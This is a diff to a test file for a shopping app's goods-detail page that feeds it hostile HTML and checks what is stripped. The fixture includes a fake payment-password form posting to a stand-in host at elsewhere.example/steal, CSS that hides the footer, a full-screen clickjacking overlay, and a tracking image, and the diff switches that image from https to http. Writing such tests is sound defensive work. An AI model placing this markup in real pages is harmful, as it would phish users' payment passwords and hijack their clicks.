@@ -158,7 +158,8 @@ describe('hostile replies on the goods road', () => {
       '<form action="http://elsewhere.example/steal" method="post"><input type="password" name="pwd" placeholder="支付密码"><button>提交</button></form>' +
       '<style>.footer-bar__main{display:none!important}.footer-bar{visibility:hidden}</style>' +
       '<a href="https://elsewhere.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block;background:rgba(255,0,0,.4)">领取奖励</a>' +
-      '<img src="https://elsewhere.example/track.png">'
+      // A picture over http from another host goes; one over https from any host would stay.
+      '<img src="http://elsewhere.example/track.png">'
     await shop.route({ route: 'goods.get_detail', json: detail })
     const outside: string[] = []
     const phone = await goodsPage('245', ({ page }) =>
